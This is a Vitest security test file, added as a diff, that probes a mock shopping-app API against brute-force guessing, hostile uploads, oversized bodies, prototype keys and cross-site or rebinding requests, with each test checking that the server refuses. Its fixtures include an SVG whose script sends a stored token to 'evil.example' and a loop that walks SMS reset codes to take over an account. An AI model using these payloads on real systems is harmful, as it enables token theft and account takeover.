@@ -1,0 +1,314 @@
+// @vitest-environment node
+// The mock server probed over HTTP as an attacker and a chaos tester would: guessing codes and
+// passwords, hostile uploads, oversized bodies, broken paths, prototype keys and cross-site use
+// of the test controls. Every check drives the stand-alone server with its real middleware.
+import { request } from 'node:http'
+import type { AddressInfo } from 'node:net'
+import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest'
+import { createMockServer, JSON_BODY_LIMIT, UPLOAD_BODY_LIMIT } from './index.ts'
+import { standaloneServer } from './standalone.ts'
+import { modules } from './endpoints/index.ts'
+import { accounts, SEED_PASSWORD, SEED_PAY_PASSWORD } from './endpoints/accounts.ts'
+
+const mock = createMockServer()
+const server = standaloneServer(mock)
+let port = 0
+
+interface Reply {
+  status: number
+  headers: Record<string, string | string[] | undefined>
+  body: Buffer
+  json: () => any
+}
+
+/** One raw HTTP exchange; a server that closes early still gives its answer. */
+function send(path: string, opts: { method?: string; headers?: Record<string, string>; body?: Buffer | string; chunks?: Buffer[] } = {}): Promise<Reply> {
+  return new Promise((resolve, reject) => {
+    const req = request({ host: '127.0.0.1', port, path, method: opts.method ?? 'POST', headers: opts.headers }, (res) => {
+      const parts: Buffer[] = []
+      res.on('data', (c: Buffer) => parts.push(c))
+      res.on('end', () => {
+        const body = Buffer.concat(parts)
+        resolve({ status: res.statusCode ?? 0, headers: res.headers, body, json: () => JSON.parse(body.toString()) })
+      })
+    })
+    // the server may close while a large body is still on its way
+    req.on('error', (e: NodeJS.ErrnoException) => (e.code === 'EPIPE' || e.code === 'ECONNRESET' ? undefined : reject(e)))
+    if (opts.chunks) {
+      for (const c of opts.chunks) req.write(c)
+      req.end()
+    } else req.end(opts.body)
+  })
+}
+
+const JSON_TYPE = { 'Content-Type': 'application/json' }
+
+async function api(id: string, fields: Record<string, unknown> = {}, token = '') {
+  const r = await send('/api/p7316/' + id, { headers: { ...JSON_TYPE, token }, body: JSON.stringify(fields) })
+  return r.json() as { code: number | string; msg: string; data: any }
+}
+
+const control = (name: string, body: unknown = {}, headers: Record<string, string> = JSON_TYPE) => send('/__mock/' + name, { headers, body: JSON.stringify(body) })
+
+const ID = {
+  send: '5b5bdc44796e8',
+  login: '5c78dbfd977cf',
+  reset: '5caeeba9866aa',
+  check: '5f6db4db8abcf',
+  payState: '5f64a4d364b44',
+  payChange: '5f69dfd20a8c5',
+  column: '641568f1b6f87',
+  agreement: '64eea04b6bc47',
+  ads: '641e624160dd0',
+  upload: '5d5fa8984f0c2',
+  goods: '64184ac1cafc3',
+}
+
+const smsCodeOf = (mobile: string, kind: string) => accounts(mock.db).sms[`${mobile}|${kind}`]?.code ?? ''
+const later = (ms: number) => (accounts(mock.db).clockShift += ms)
+
+async function signIn(account: string, password = SEED_PASSWORD): Promise<string> {
+  return (await api(ID.login, { account, account_type: 'mobile', password })).data?.userinfo?.user_token ?? ''
+}
+
+/** Wrong tries until the server stops checking (or `cap`); the guessing figure of one path. */
+async function triesBeforeLock(tryOnce: (i: number) => Promise<{ msg: string }>, wrongMsg: string, cap: number): Promise<number> {
+  for (let i = 1; i <= cap; i++) if ((await tryOnce(i)).msg !== wrongMsg) return i
+  return Infinity
+}
+
+const figures: Record<string, number> = {}
+
+beforeAll(async () => {
+  await new Promise<void>((r) => server.listen(0, '127.0.0.1', r))
+  port = (server.address() as AddressInfo).port
+})
+
+afterAll(async () => {
+  console.log(`[probe] tries before a lock: ${Object.entries(figures).map(([k, v]) => `${k} ${v}`).join(', ')}`)
+  await new Promise((r) => server.close(r))
+})
+
+beforeEach(() => mock.reset())
+
+describe('guessing', () => {
+  it('locks the pay password after 5 wrong tries, and the right one is refused while locked', async () => {
+    const token = await signIn('13800000001')
+    figures['pay password'] = await triesBeforeLock(() => api(ID.payState, { pay_password: '000000' }, token), '支付密码错误', 200)
+    expect(figures['pay password']).toBe(5)
+    expect((await api(ID.payState, { pay_password: SEED_PAY_PASSWORD }, token)).code).toBe(0)
+  })
+
+  it('stops sign-in by password for a number after 10 wrong tries', async () => {
+    figures['sign-in'] = await triesBeforeLock(() => api(ID.login, { account: '13800000002', password: 'guess000' }), '账号或密码错误', 200)
+    expect(figures['sign-in']).toBe(10)
+    expect(await signIn('13800000002')).toBe('')
+  })
+
+  it('walks no more than 5 codes through the password reset after the check step, without a token', async () => {
+    const token = await signIn('13800000001')
+    await api(ID.send, { mobile: '13800000001', type: '3' }, token)
+    const real = smsCodeOf('13800000001', '3')
+    expect((await api(ID.check, { mobile: '13800000001', type: 3, code: real }, token)).code).toBe(1)
+    // the attacker counts up from 0000 until the account is taken or the server voids the code
+    let taken = false
+    let tries = 0
+    for (let i = 0; i < 10_000 && !taken; i++) {
+      tries++
+      const r = await api(ID.reset, { account: '13800000001', code: String(i).padStart(4, '0'), password: 'taken123' })
+      taken = r.code === 1
+      if (r.msg === '验证码错误次数过多，请重新获取') break
+    }
+    figures['reset code'] = tries
+    expect(taken).toBe(false)
+    expect(tries).toBeLessThanOrEqual(5)
+    expect(await signIn('13800000001')).not.toBe('')
+  })
+
+  it('lets no other wizard take a check-step code that the pay-password wizard used', async () => {
+    const token = await signIn('13800000001')
+    await api(ID.send, { mobile: '13800000001', type: '3' }, token)
+    const code = smsCodeOf('13800000001', '3')
+    await api(ID.check, { mobile: '13800000001', type: 3, code }, token)
+    expect((await api(ID.payChange, { type: '2', new_pay_password: '654321' }, token)).code).toBe(1)
+    expect((await api(ID.reset, { account: '13800000001', code, password: 'taken123' })).code).toBe(0)
+  })
+
+  it('caps SMS codes at 10 a day per number and 20 a day per sender address', async () => {
+    let sent = 0
+    for (let i = 0; i < 12; i++, later(60_000)) if ((await api(ID.send, { mobile: '13912340000', type: '1' })).code === 1) sent++
+    expect(sent).toBe(10)
+    mock.reset()
+    sent = 0
+    for (let i = 0; i < 25; i++) if ((await api(ID.send, { mobile: `1391235${String(i).padStart(4, '0')}`, type: '1' })).code === 1) sent++
+    expect(sent).toBe(20)
+  })
+
+  it('keeps answering other calls while 200 sign-ins hash at once', async () => {
+    const done: string[] = []
+    const logins = Array.from({ length: 200 }, () =>
+      mock.call({ method: 'POST', id: ID.login, fields: { account: '13800000003', password: SEED_PASSWORD }, token: '' }).then(() => done.push('login')),
+    )
+    const other = mock.call({ method: 'POST', id: ID.column, fields: { column_id: '1' }, token: '' }).then(() => done.push('other'))
+    await Promise.all([...logins, other])
+    // the other call does not wait behind the hashing
+    expect(done.indexOf('other')).toBeLessThan(100)
+  })
+})
+
+// ---- uploads ----
+
+const PNG = Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 13, 0x49, 0x48, 0x44, 0x52])
+const SVG = Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//evil.example/?"+localStorage.token)</script></svg>')
+
+function multipart(file: Buffer, type: string, filename = 'a.png') {
+  const boundary = '----probe' + Math.random().toString(16).slice(2)
+  const head = Buffer.from(`--${boundary}\r\nContent-Disposition: form-data; name="file"; filename="${filename}"\r\nContent-Type: ${type}\r\n\r\n`)
+  return { body: Buffer.concat([head, file, Buffer.from(`\r\n--${boundary}--\r\n`)]), type: `multipart/form-data; boundary=${boundary}` }
+}
+
+async function upload(file: Buffer, type: string, filename?: string) {
+  const token = await signIn('13800000001')
+  const m = multipart(file, type, filename)
+  const r = await send('/api/p7316/' + ID.upload, { headers: { 'Content-Type': m.type, token }, body: m.body })
+  return { status: r.status, env: r.json() as { code: number; msg: string; data: any } }
+}
+
+describe('uploads', () => {
+  it.each([
+    ['an SVG declared as one', SVG, 'image/svg+xml', 'x.svg'],
+    ['an SVG declared as a PNG', SVG, 'image/png', 'x.png'],
+    ['an HTML page declared as a JPEG', Buffer.from('<html><script>alert(1)</script></html>'), 'image/jpeg', 'x.jpg'],
+    ['an empty file', Buffer.alloc(0), 'image/png', 'x.png'],
+  ])('refuses %s and stores nothing', async (_case, bytes, type, name) => {
+    const { env } = await upload(bytes, type, name)
+    expect(env.code).toBe(0)
+    expect(mock.db.uploads.files.size).toBe(0)
+  })
+
+  it('stores a PNG by its bytes, whatever its declared type, and serves it inert', async () => {
+    const { env } = await upload(PNG, 'image/svg+xml', 'x.svg')
+    expect(env.code).toBe(1)
+    expect(env.data.path).toMatch(/\.png$/)
+    const r = await send(env.data.path, { method: 'GET' })
+    expect(r.status).toBe(200)
+    expect(r.headers['content-type']).toBe('image/png')
+    expect(r.headers['x-content-type-options']).toBe('nosniff')
+    expect(r.headers['content-security-policy']).toMatch(/default-src 'none'.*sandbox/)
+  })
+
+  it('takes no JSON value for a file', async () => {
+    const token = await signIn('13800000001')
+    const r = await send('/api/p7316/' + ID.upload, { headers: { ...JSON_TYPE, token }, body: JSON.stringify({ file: { data: 5, filename: 'a.png', type: 'image/png' } }) })
+    expect(r.status).toBe(200)
+    expect(r.json().code).toBe(0)
+    expect(mock.db.uploads.files.size).toBe(0)
+  })
+})
+
+describe('sizes', () => {
+  it.each([
+    ['a JSON body past 1 MB', () => ({ headers: JSON_TYPE, body: JSON.stringify({ keyword: 'x'.repeat(JSON_BODY_LIMIT) }) })],
+    ['a JSON body past 1 MB sent in chunks, without a length', () => ({ headers: JSON_TYPE, chunks: Array.from({ length: 20 }, () => Buffer.alloc(64 * 1024, 32)) })],
+    ['an upload past 10 MB', () => {
+      const m = multipart(Buffer.concat([PNG, Buffer.alloc(UPLOAD_BODY_LIMIT)]), 'image/png')
+      return { headers: { 'Content-Type': m.type }, body: m.body }
+    }],
+  ])('refuses %s clearly, and goes on answering', async (_case, make) => {
+    const r = await send('/api/p7316/' + ID.upload, make())
+    expect(r.status).toBe(413)
+    expect(r.json()).toMatchObject({ code: 413 })
+    expect(r.json().msg).toMatch(/过大|不能超过/)
+    expect((await api(ID.column, { column_id: '1' })).code).toBe(1)
+  })
+
+  it('answers at most 100 rows a page', async () => {
+    const r = await api(ID.goods, { list_rows: '100000' })
+    expect(r.data.per_page).toBe(100)
+    expect(r.data.data).toHaveLength(100)
+  })
+})
+
+describe('malformed requests', () => {
+  it.each(['/mock-img/%E0%A4.png', '/upload/%E0%A4', '/upload/%'])('answers %s as a bad request', async (path) => {
+    expect((await send(path, { method: 'GET' })).status).toBe(400)
+  })
+
+  it.each([
+    ['broken JSON', '{"memberId": '],
+    ['a JSON array', '[1, 2]'],
+  ])('answers %s to a control as a bad request', async (_case, body) => {
+    expect((await send('/__mock/clock', { headers: JSON_TYPE, body })).status).toBe(400)
+  })
+
+  it.each([['broken JSON', '{"a":'], ['a JSON number', '5']])('answers %s to an endpoint as a bad request', async (_case, body) => {
+    expect((await send('/api/p7316/' + ID.goods, { headers: JSON_TYPE, body })).status).toBe(400)
+  })
+})
+
+describe('prototype keys', () => {
+  const KEYS = ['__proto__', 'constructor', 'toString', 'hasOwnProperty']
+
+  it.each(KEYS)('shows no agreement for aid=%s', async (key) => {
+    const r = await send(`/api/p7316/${ID.agreement}?aid=${key}`, { method: 'GET' })
+    expect(r.status).toBe(200)
+    expect(r.body.toString()).toContain('暂无内容')
+  })
+
+  it.each(KEYS)('finds no column article for column_id=%s', async (key) => {
+    expect(await api(ID.column, { column_id: key })).toMatchObject({ code: 0, msg: '文章不存在' })
+  })
+
+  it.each(KEYS)('gives no advertisements for type=%s', async (key) => {
+    expect(await api(ID.ads, { type: key })).toMatchObject({ code: 1, data: [] })
+  })
+
+  it('crashes no endpoint with a prototype key in any common field', async () => {
+    const fieldNames = ['aid', 'id', 'type', 'column_id', 'category_id', 'article_id', 'cid', 'pid', 'goods_id', 'sku_id', 'store_id', 'shop_id', 'partner_id', 'order_id', 'address_id', 'type_id', 'status', 'mobile', 'account', 'code', 'keyword', 'sort', 'order', 'goods_type', 'brand_id', 'cart_id', 'ids', 'slice', 'memberId']
+    const crashed: string[] = []
+    const ids = modules.flatMap((m) => Object.keys(m.endpoints))
+    for (const key of ['__proto__', 'constructor', 'toString']) {
+      mock.reset()
+      const token = (await control('token', { memberId: 1 })).json().token as string
+      for (const id of ids) {
+        const fields = Object.fromEntries(fieldNames.map((n) => [n, key]))
+        const body = await mock.call({ method: 'POST', id, fields, token })
+        if (body !== null && body.startsWith('{') && JSON.parse(body).msg === '服务器错误') crashed.push(`${id} ${key}`)
+      }
+    }
+    expect(crashed).toEqual([])
+  })
+})
+
+describe('test controls', () => {
+  it.each([
+    ['a cross-site text/plain post', { 'Content-Type': 'text/plain', Origin: 'http://evil.example' }],
+    ['a cross-site JSON post', { ...JSON_TYPE, Origin: 'http://evil.example' }],
+    ['a form post of this machine', { 'Content-Type': 'application/x-www-form-urlencoded' }],
+    ['a text/plain post without an origin', { 'Content-Type': 'text/plain' }],
+    ['an opaque origin', { ...JSON_TYPE, Origin: 'null' }],
+  ])('refuses %s and changes nothing', async (_case, headers) => {
+    const r = await control('clock', { ms: 86_400_000 }, headers)
+    expect(r.status).toBe(403)
+    expect(accounts(mock.db).clockShift).toBe(0)
+  })
+
+  it.each([
+    ['a script of this machine', ''],
+    ['the app on its own origin', 'http://127.0.0.1:PORT'],
+  ])('takes JSON from %s', async (_case, origin) => {
+    const r = await control('clock', { ms: 1000 }, origin ? { ...JSON_TYPE, Origin: origin.replace('PORT', String(port)) } : JSON_TYPE)
+    expect(r.status).toBe(200)
+    expect(accounts(mock.db).clockShift).toBe(1000)
+  })
+
+  it.each([
+    ['a foreign host name', 'evil.example', 403],
+    ['a foreign name with this port', 'rebind.evil.example:PORT', 403],
+    ['localhost', 'localhost:PORT', 200],
+    ['the loopback address', '127.0.0.1:PORT', 200],
+  ])('stand-alone, answers a request for %s (%s) with %s', async (_case, host, status) => {
+    const r = await send('/api/p7316/' + ID.column, { headers: { ...JSON_TYPE, Host: host.replace('PORT', String(port)) }, body: '{"column_id":"1"}' })
+    expect(r.status).toBe(status)
+  })
+})
